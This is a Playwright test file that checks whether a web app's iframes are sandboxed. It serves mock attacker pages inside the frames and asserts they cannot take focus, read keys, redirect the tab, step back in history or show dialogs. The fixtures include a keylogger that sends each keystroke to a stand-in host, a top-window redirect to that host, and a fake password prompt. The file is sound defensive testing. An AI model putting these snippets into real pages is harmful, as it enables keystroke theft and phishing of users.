// Every frame the app builds, answered with a page that tries what a framed page must never get: the keyboard
// focus, the keys typed into the app, the tab's address, a step of the tab's history, a dialog over the app.
import { expect, type Page, type Route, test } from '@playwright/test';
import { holdRoute, pressChooser, quietPeriod } from './support/app';
import { bases } from './support/env';

const P = bases.partnerbase;
const TRADEROAD = 'legacy/traderoad.html';
const COPIES = [
  TRADEROAD,
  'legacy/traderoad-it.html',
  'legacy/traderoad-short.html',
  'legacy/traderoad-gallery.html',
];
const EVIL = 'https://evil.test';
/** What the attacker's pages send out: `ran` once their script runs, `key-X` for each key they read. */
const SEND = `function send(what) { fetch('${EVIL}/' + what, { mode: 'no-cors' }).catch(function () {}) }`;

const LANGUAGE_FRAMES = {
  mall: {
    url: `${P}/regionalmall/ombrino/nowlanguage.php?lang=it&destination=quorrin`,
    route: '**/regionalmall/ombrino/nowlanguage.php*',
  },
  share: { url: `${P}/share/nowlanguage.php?lang=it`, route: '**/share/nowlanguage.php*' },
};
const SHOP = `${P}/shopping/apifire/flynow/11/it/quorrin`;

/** Each attack: the script of the attacker's page, run as it is parsed. */
const ATTACKS: [string, string][] = [
  ['takes the keyboard focus', `focus(); document.querySelector('input').focus();`],
  [
    'reads the keys typed into the app',
    `focus(); addEventListener('keydown', function (e) { send('key-' + e.key) });`,
  ],
  [
    'sends the tab to another address, at once and after a key press',
    `function take() { try { top.location.href = '${EVIL}/took' } catch (e) {} }
     take(); focus(); addEventListener('keydown', take);`,
  ],
  ['steps the tab back', 'history.back();'],
  ['shows a dialog over the app', `alert('Session expired'); prompt('VELMORA password');`],
];

const attackerPage = (script: string) =>
  `<input aria-label="Field" autofocus><script>${SEND} send('ran'); ${script}</script>`;

interface Watch {
  outside: string[];
  dialogs: string[];
}

/** Records what reaches the attacker's site and every dialog any frame of the page shows. */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { outside: [], dialogs: [] };
  await page.route(`${EVIL}/**`, (route) => {
    seen.outside.push(new URL(route.request().url()).pathname.slice(1));
    return route.fulfill({ contentType: 'text/html', body: '<p>Taken</p>' });
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss().catch(() => {});
  });
  // A page of the app before this one: a step back would leave the page under test.
  await page.goto('spinner.html');
  return seen;
}

const answer = (body: string) => (route: Route) => route.fulfill({ contentType: 'text/html', body });

/** The user goes on in the app: types into the quick enquiry's name field, which has the focus. */
const typeIntoTheApp = (page: Page) => page.keyboard.type('secret');

/** Nothing of the attack reached the user or the attacker: the app's tab, focus and keys are the app's. */
async function expectNothingTaken(page: Page, seen: Watch, { framedKeys = [] as string[] } = {}) {
  await quietPeriod(page, 500);
  expect(page.url()).toMatch(/legacy\/traderoad\.html$/);
  expect(seen.dialogs).toEqual([]);
  await expect(page.locator('#enquiry-name')).toBeFocused();
  await expect(page.locator('#enquiry-name')).toHaveValue('secret');
  expect(seen.outside.filter((what) => what !== 'ran' && !framedKeys.includes(what))).toEqual([]);
}

for (const [name, frame] of Object.entries(LANGUAGE_FRAMES)) {
  test.describe(`the trade-road page's hidden ${name} language frame`, () => {
    for (const [attack, script] of ATTACKS) {
      test(`runs nothing of its page: a page that ${attack} gets nothing`, async ({ page }) => {
        const seen = await watch(page);
        const other = Object.values(LANGUAGE_FRAMES).find((f) => f !== frame);
        if (other) await page.route(other.route, answer('<p>ok</p>'));
        // The page answers once the user is in the form, as a slow partner site would.
        const held = await holdRoute(page, frame.route, answer(attackerPage(script)));
        await page.goto(TRADEROAD, { waitUntil: 'domcontentloaded' });
        await page.locator('#enquiry-name').click();
        await expect.poll(() => held.requests.length).toBe(1);
        held.release();
        // The page's load event comes once its frames have loaded.
        await page.waitForLoadState('load');
        await typeIntoTheApp(page);
        await expectNothingTaken(page, seen);
        expect(seen.outside).toEqual([]);
      });
    }
  });
}

test('every trade-road copy asks both language addresses, sandboxed with nothing allowed and out of the Tab order', async ({
  page,
}) => {
  const seen = await watch(page);
  const asked: string[] = [];
  const everything = ATTACKS.map(([, script]) => script).join('\n');
  for (const frame of Object.values(LANGUAGE_FRAMES))
    await page.route(frame.route, (route) => {
      asked.push(route.request().url());
      return answer(attackerPage(everything))(route);
    });
  for (const copy of COPIES) {
    asked.length = 0;
    await page.goto(copy);
    expect(asked.sort()).toEqual(
      Object.values(LANGUAGE_FRAMES)
        .map((f) => f.url)
        .sort(),
    );
    expect(
      await page
        .locator('iframe.language-frame')
        .evaluateAll((list) => list.map((f) => [f.getAttribute('sandbox'), f.getAttribute('tabindex')])),
    ).toEqual([
      ['', '-1'],
      ['', '-1'],
    ]);
    await quietPeriod(page, 300);
    expect(page.url(), copy).toContain(copy);
    expect(seen.dialogs, copy).toEqual([]);
    expect(seen.outside, copy).toEqual([]);
    expect(await page.evaluate(() => document.activeElement?.tagName), copy).toBe('BODY');
  }
});

// The window's page is the one the user works in: its own focus and keys are its own. Its step of the tab's
// history is refused here, in Chromium; WebKit and Gecko let a sandboxed frame take it (see the README).
test.describe("the in-app window's frame", () => {
  for (const [attack, script] of ATTACKS) {
    test(`a page in it that ${attack} gets nothing of the app`, async ({ page }) => {
      const seen = await watch(page);
      await page.route(SHOP, answer(attackerPage(script)));
      await page.goto(TRADEROAD);
      await pressChooser(page, 'shoppingnow', 'TOKYO Ginza', 'Vola qua ora!');
      const window = page.getByRole('dialog', { name: 'Browser window' });
      // Its script runs (the window's pages keep theirs); the user types into its own field, then closes it.
      await expect.poll(() => seen.outside).toContain('ran');
      await window.frameLocator('iframe').getByRole('textbox', { name: 'Field' }).click();
      await page.keyboard.press('q');
      await window.getByRole('button', { name: 'Close' }).click();
      await expect(window).toHaveCount(0);
      await page.locator('#enquiry-name').click();
      await typeIntoTheApp(page);
      // The keys typed into the framed page itself are that page's own.
      await expectNothingTaken(page, seen, { framedKeys: ['key-q'] });
    });
  }
});
